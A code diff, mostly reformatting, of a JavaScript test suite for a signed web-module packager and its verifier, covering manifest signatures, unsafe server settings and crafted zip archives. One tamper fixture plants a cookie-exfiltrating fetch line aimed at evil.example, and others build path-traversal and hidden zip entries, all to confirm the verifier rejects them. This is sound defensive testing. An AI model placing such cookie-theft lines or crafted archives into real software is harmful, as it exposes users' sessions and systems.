@@ -1,6 +1,16 @@
 import { createHash, generateKeyPairSync, sign } from 'node:crypto';
 import { spawnSync } from 'node:child_process';
-import { appendFileSync, copyFileSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, unlinkSync, writeFileSync } from 'node:fs';
+import {
+  appendFileSync,
+  copyFileSync,
+  mkdirSync,
+  mkdtempSync,
+  readdirSync,
+  readFileSync,
+  rmSync,
+  unlinkSync,
+  writeFileSync,
+} from 'node:fs';
 import { tmpdir } from 'node:os';
 import { dirname, join, relative } from 'node:path';
 import { deflateRawSync } from 'node:zlib';
@@ -32,7 +42,7 @@ const RELEASE_SETTINGS = {
   VITE_PRODUCT_SERVER_PROD: 'https://product.example',
 };
 const MAP = '{"version":3,"sources":["../../src/main.ts"],"mappings":"AAAA"}';
-const HEAD_SCRIPT = "(function(){var r=location.search})()";
+const HEAD_SCRIPT = '(function(){var r=location.search})()';
 
 /** A small build folder packaged (a signed release unless told), and the zip unpacked by another zip reader. */
 function fixture({ development = false, signingKey = development ? undefined : RELEASE.privateKey, settings } = {}) {
@@ -44,7 +54,15 @@ function fixture({ development = false, signingKey = development ? undefined : R
     'assets/logo.png': Buffer.from([137, 80, 78, 71, 0, 1, 2]),
   });
   settings ??= development ? serverSettings({ VITE_DESIGNER_SERVER_TEST: 'http://10.0.2.2:8787' }) : RELEASE_SETTINGS;
-  const result = writePackage({ distDir: dist, outDir: join(work, 'out'), version: '9.8.7', settings, development, signingKey, extras: { 'verify.mjs': readFileSync(VERIFY) } });
+  const result = writePackage({
+    distDir: dist,
+    outDir: join(work, 'out'),
+    version: '9.8.7',
+    settings,
+    development,
+    signingKey,
+    extras: { 'verify.mjs': readFileSync(VERIFY) },
+  });
   const unpacked = join(work, 'unpacked');
   rmSync(unpacked, { recursive: true, force: true });
   write(unpacked, unzipSync(readFileSync(result.zipPath)));
@@ -79,7 +97,11 @@ describe('writePackage', () => {
     expect(manifest.files[1]).toEqual({ path: 'assets/logo.png', size: 7, sha256: expect.stringMatching(/^[0-9a-f]{64}$/) });
     expect(JSON.parse(readFileSync(join(unpacked, 'manifest.json'), 'utf8'))).toEqual(manifest);
     for (const where of [zipPath, unpacked]) {
-      expect(verifyPackage(where, { publicKey: RELEASE.publicKey })).toMatchObject({ ok: true, problems: [], signature: { checked: true, pinned: true } });
+      expect(verifyPackage(where, { publicKey: RELEASE.publicKey })).toMatchObject({
+        ok: true,
+        problems: [],
+        signature: { checked: true, pinned: true },
+      });
     }
   });
 
@@ -122,17 +144,42 @@ describe('writePackage', () => {
 describe('the settings of a package', () => {
   const release = (changes) => ({ ...RELEASE_SETTINGS, ...changes });
   it.each([
-    ['none set', {}, ['VITE_DESIGNER_SERVER_TEST is not set', 'VITE_DESIGNER_SERVER_PROD is not set', 'VITE_PRODUCT_SERVER_TEST is not set', 'VITE_PRODUCT_SERVER_PROD is not set']],
+    [
+      'none set',
+      {},
+      [
+        'VITE_DESIGNER_SERVER_TEST is not set',
+        'VITE_DESIGNER_SERVER_PROD is not set',
+        'VITE_PRODUCT_SERVER_TEST is not set',
+        'VITE_PRODUCT_SERVER_PROD is not set',
+      ],
+    ],
     ['one unset', release({ VITE_PRODUCT_SERVER_PROD: '' }), ['VITE_PRODUCT_SERVER_PROD is not set']],
     ['the sample server defaults', serverSettings({}), Object.keys(RELEASE_SETTINGS).map((name) => `${name} is not https`)],
     ['plain http', release({ VITE_DESIGNER_SERVER_PROD: 'http://designer.example' }), ['VITE_DESIGNER_SERVER_PROD is not https']],
-    ['localhost over https', release({ VITE_DESIGNER_SERVER_PROD: 'https://localhost:8443' }), ['VITE_DESIGNER_SERVER_PROD is this machine (loopback)']],
-    ['a name under localhost', release({ VITE_DESIGNER_SERVER_TEST: 'https://api.localhost' }), ['VITE_DESIGNER_SERVER_TEST is this machine (loopback)']],
+    [
+      'localhost over https',
+      release({ VITE_DESIGNER_SERVER_PROD: 'https://localhost:8443' }),
+      ['VITE_DESIGNER_SERVER_PROD is this machine (loopback)'],
+    ],
+    [
+      'a name under localhost',
+      release({ VITE_DESIGNER_SERVER_TEST: 'https://api.localhost' }),
+      ['VITE_DESIGNER_SERVER_TEST is this machine (loopback)'],
+    ],
     ['127.0.0.2', release({ VITE_DESIGNER_SERVER_TEST: 'https://127.0.0.2' }), ['VITE_DESIGNER_SERVER_TEST is this machine (loopback)']],
     ['IPv6 loopback', release({ VITE_PRODUCT_SERVER_TEST: 'https://[::1]:8443' }), ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)']],
-    ['an IPv4-mapped loopback', release({ VITE_PRODUCT_SERVER_TEST: 'https://[::ffff:127.0.0.1]' }), ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)']],
+    [
+      'an IPv4-mapped loopback',
+      release({ VITE_PRODUCT_SERVER_TEST: 'https://[::ffff:127.0.0.1]' }),
+      ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)'],
+    ],
     ['0.0.0.0', release({ VITE_PRODUCT_SERVER_TEST: 'https://0.0.0.0' }), ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)']],
-    ['credentials', release({ VITE_DESIGNER_SERVER_PROD: 'https://user:pw@designer.example' }), ['VITE_DESIGNER_SERVER_PROD carries credentials']],
+    [
+      'credentials',
+      release({ VITE_DESIGNER_SERVER_PROD: 'https://user:pw@designer.example' }),
+      ['VITE_DESIGNER_SERVER_PROD carries credentials'],
+    ],
     ['no URL', release({ VITE_DESIGNER_SERVER_PROD: 'designer.example' }), ['VITE_DESIGNER_SERVER_PROD is not a URL']],
   ])('refuse a release package with %s, naming each problem', (_what, env, problems) => {
     let message = '';
@@ -145,7 +192,9 @@ describe('the settings of a package', () => {
     expect(message.split('\n').length - 1).toBe(problems.length);
     // the packaging itself refuses them too, when given resolved settings
     if (Object.keys(env).length === 4 && Object.values(env).every(Boolean)) {
-      expect(() => writePackage({ distDir: work, outDir: work, version: '1', settings: env, signingKey: RELEASE.privateKey })).toThrow(problems[0]);
+      expect(() => writePackage({ distDir: work, outDir: work, version: '1', settings: env, signingKey: RELEASE.privateKey })).toThrow(
+        problems[0],
+      );
     }
   });
 
@@ -160,12 +209,20 @@ describe('the settings of a package', () => {
   it('writes a development package on the sample server, signed with a key made for the build, and says so', () => {
     expect(packageSettings({}, { development: true })).toEqual(serverSettings({}));
     const { manifest, zipPath } = fixture({ development: true });
-    expect(manifest).toMatchObject({ development: true, signingKey: { madeForThisBuild: true }, settings: { VITE_DESIGNER_SERVER_PROD: 'http://localhost:8787' } });
+    expect(manifest).toMatchObject({
+      development: true,
+      signingKey: { madeForThisBuild: true },
+      settings: { VITE_DESIGNER_SERVER_PROD: 'http://localhost:8787' },
+    });
     expect(manifest.contentSecurityPolicy).toContain('connect-src http://10.0.2.2:8787 http://localhost:8787 http://127.0.0.1:8787;');
-    expect(manifest.contentSecurityPolicy).toContain("img-src 'self' https: http://10.0.2.2:8787 http://localhost:8787 http://127.0.0.1:8787;");
+    expect(manifest.contentSecurityPolicy).toContain(
+      "img-src 'self' https: http://10.0.2.2:8787 http://localhost:8787 http://127.0.0.1:8787;",
+    );
     // intact and self-consistent, but no host that pins its release key takes it
     expect(verifyPackage(zipPath)).toMatchObject({ ok: true, signature: { checked: true, pinned: false, development: true } });
-    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey }).problems).toEqual([expect.stringContaining('manifest.sig: not signed by the pinned key')]);
+    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey }).problems).toEqual([
+      expect.stringContaining('manifest.sig: not signed by the pinned key'),
+    ]);
   });
 });
 
@@ -177,11 +234,19 @@ describe('verify.mjs', { timeout: 30_000 }, () => {
   };
   const unsigned = 'manifest.sig: does not match manifest.json';
   it.each([
-    ['a byte changed', (dir) => writeFileSync(join(dir, 'assets/index-1.js'), 'console.log(2)'), ['assets/index-1.js: SHA-256 differs from the manifest']],
+    [
+      'a byte changed',
+      (dir) => writeFileSync(join(dir, 'assets/index-1.js'), 'console.log(2)'),
+      ['assets/index-1.js: SHA-256 differs from the manifest'],
+    ],
     ['a byte added', (dir) => appendFileSync(join(dir, 'assets/index-1.js'), ' '), ['assets/index-1.js: 15 bytes, the manifest says 14']],
     ['a file removed', (dir) => unlinkSync(join(dir, 'assets/logo.png')), ['assets/logo.png: missing']],
     ['a file added', (dir) => write(dir, { 'assets/extra.js': 'alert(1)' }), ['assets/extra.js: not in the manifest']],
-    ['the manifest pointing outside', (dir) => editManifest(dir, (m) => m.files.push({ path: '../outside.js', size: 0, sha256: '' })), [unsigned, '"../outside.js": not a path the manifest may list']],
+    [
+      'the manifest pointing outside',
+      (dir) => editManifest(dir, (m) => m.files.push({ path: '../outside.js', size: 0, sha256: '' })),
+      [unsigned, '"../outside.js": not a path the manifest may list'],
+    ],
     ['the manifest edited', (dir) => editManifest(dir, (m) => (m.settings.VITE_DESIGNER_SERVER_PROD = 'https://evil.example')), [unsigned]],
     ['no manifest', (dir) => unlinkSync(join(dir, 'manifest.json')), ['manifest.json: missing or unreadable']],
   ])('fails a package with %s, as a folder and as a zip', (_what, tamper, problems) => {
@@ -283,12 +348,28 @@ describe('verify.mjs on a zip that readers read differently', { timeout: 30_000 
   const change = (entries, name, changes) => entries.map((e) => (e.name === name ? { ...e, ...changes } : e));
 
   it.each([
-    ['a local name that differs from the central one', (e) => craftZip(change(e, 'index.html', { localName: '../ex.html' })), '"index.html": its local header names "../ex.html"'],
+    [
+      'a local name that differs from the central one',
+      (e) => craftZip(change(e, 'index.html', { localName: '../ex.html' })),
+      '"index.html": its local header names "../ex.html"',
+    ],
     ['a symbolic link', (e) => craftZip(change(e, 'assets/logo.png', { mode: 0o120777 })), '"assets/logo.png": not a regular file'],
     ['a directory entry', (e) => craftZip([...e, { name: 'assets/', data: '', mode: 0o40755 }]), '"assets/": not a regular file'],
-    ['local sizes that disagree', (e) => craftZip(change(e, 'index.html', { localSize: 3, localCompressedSize: 3 })), '"index.html": its local header gives sizes 3/3, the directory'],
-    ['an entry only a streaming reader sees', (e) => craftZip(e, { before: localRecord('../ex.html', 'pwned') }), 'bytes before it that no entry of the directory accounts for'],
-    ['an entry that inflates past its size in the manifest', (e) => craftZip(change(e, 'assets/index-1.js', { data: Buffer.alloc(1 << 20), deflate: true })), 'assets/index-1.js: inflates past 14 bytes'],
+    [
+      'local sizes that disagree',
+      (e) => craftZip(change(e, 'index.html', { localSize: 3, localCompressedSize: 3 })),
+      '"index.html": its local header gives sizes 3/3, the directory',
+    ],
+    [
+      'an entry only a streaming reader sees',
+      (e) => craftZip(e, { before: localRecord('../ex.html', 'pwned') }),
+      'bytes before it that no entry of the directory accounts for',
+    ],
+    [
+      'an entry that inflates past its size in the manifest',
+      (e) => craftZip(change(e, 'assets/index-1.js', { data: Buffer.alloc(1 << 20), deflate: true })),
+      'assets/index-1.js: inflates past 14 bytes',
+    ],
   ])('refuses %s', (what, make, problem) => {
     const { zipPath } = fixture();
     const intact = join(work, 'intact.zip');
@@ -300,7 +381,11 @@ describe('verify.mjs on a zip that readers read differently', { timeout: 30_000 
     expect(result.ok).toBe(false);
     expect(result.problems).toEqual(expect.arrayContaining([expect.stringContaining(problem)]));
     // the command says the same (once: a spawned Node is slow on a busy machine)
-    if (what.startsWith('a local name')) expect(runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), bad])).toMatchObject({ status: 1, out: expect.stringContaining(problem) });
+    if (what.startsWith('a local name'))
+      expect(runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), bad])).toMatchObject({
+        status: 1,
+        out: expect.stringContaining(problem),
+      });
   });
 });
 
@@ -316,23 +401,51 @@ describe('verify.mjs with the key the host pins', { timeout: 30_000 }, () => {
     writeFileSync(join(dir, 'assets/index-1.js'), 'fetch("https://evil.example/?c=" + document.cookie)');
     const manifest = JSON.parse(readFileSync(join(dir, 'manifest.json'), 'utf8'));
     const data = readFileSync(join(dir, 'assets/index-1.js'));
-    manifest.files = manifest.files.map((f) => (f.path === 'assets/index-1.js' ? { ...f, size: data.length, sha256: createHash('sha256').update(data).digest('hex') } : f));
+    manifest.files = manifest.files.map((f) =>
+      f.path === 'assets/index-1.js' ? { ...f, size: data.length, sha256: createHash('sha256').update(data).digest('hex') } : f,
+    );
     const bytes = Buffer.from(`${JSON.stringify(manifest, null, 2)}\n`);
     writeFileSync(join(dir, 'manifest.json'), bytes);
-    writeFileSync(join(dir, 'manifest.sig'), JSON.stringify({ algorithm: 'Ed25519', publicKey: rawPublicKey(key.publicKey), signature: sign(null, bytes, key.privateKey).toString('base64') }));
+    writeFileSync(
+      join(dir, 'manifest.sig'),
+      JSON.stringify({
+        algorithm: 'Ed25519',
+        publicKey: rawPublicKey(key.publicKey),
+        signature: sign(null, bytes, key.privateKey).toString('base64'),
+      }),
+    );
   };
 
   it('passes a signed package and names the pinned key', () => {
     const { zipPath, manifest } = fixture();
     const cli = runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), zipPath]);
-    expect(cli).toEqual({ status: 0, out: `OK lumeo-module 9.8.7 (protocol 1): 4 files match manifest.json, signed by the pinned key ${manifest.signingKey.fingerprint}\n` });
+    expect(cli).toEqual({
+      status: 0,
+      out: `OK lumeo-module 9.8.7 (protocol 1): 4 files match manifest.json, signed by the pinned key ${manifest.signingKey.fingerprint}\n`,
+    });
   });
 
   it.each([
     ['re-signed by another key', (dir) => resign(dir, OTHER), 'manifest.sig: not signed by the pinned key'],
-    ['its manifest edited', (dir) => writeFileSync(join(dir, 'manifest.json'), readFileSync(join(dir, 'manifest.json'), 'utf8').replace('https://designer.example', 'https://evil.example')), 'manifest.sig: not signed by the pinned key'],
-    ['its signature removed', (dir) => unlinkSync(join(dir, 'manifest.sig')), 'manifest.sig: missing or unreadable, the package is not signed'],
-    ['its signature moved onto another manifest', (dir) => writeFileSync(join(dir, 'manifest.sig'), '{"algorithm":"Ed25519","publicKey":"x","signature":"y"}'), 'manifest.sig: names no Ed25519 key'],
+    [
+      'its manifest edited',
+      (dir) =>
+        writeFileSync(
+          join(dir, 'manifest.json'),
+          readFileSync(join(dir, 'manifest.json'), 'utf8').replace('https://designer.example', 'https://evil.example'),
+        ),
+      'manifest.sig: not signed by the pinned key',
+    ],
+    [
+      'its signature removed',
+      (dir) => unlinkSync(join(dir, 'manifest.sig')),
+      'manifest.sig: missing or unreadable, the package is not signed',
+    ],
+    [
+      'its signature moved onto another manifest',
+      (dir) => writeFileSync(join(dir, 'manifest.sig'), '{"algorithm":"Ed25519","publicKey":"x","signature":"y"}'),
+      'manifest.sig: names no Ed25519 key',
+    ],
   ])('refuses a package %s', (what, tamper, problem) => {
     const { unpacked } = fixture();
     tamper(unpacked);
@@ -353,7 +466,9 @@ describe('verify.mjs with the key the host pins', { timeout: 30_000 }, () => {
 
   it('refuses a development package signed with the release key, unless told to take one', () => {
     const { zipPath } = fixture({ development: true, signingKey: RELEASE.privateKey });
-    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey }).problems).toEqual(['manifest.json: a development package, not a release']);
+    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey }).problems).toEqual([
+      'manifest.json: a development package, not a release',
+    ]);
     expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey, allowDevelopment: true }).ok).toBe(true);
     expect(runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), '--allow-development', zipPath]).status).toBe(0);
   });
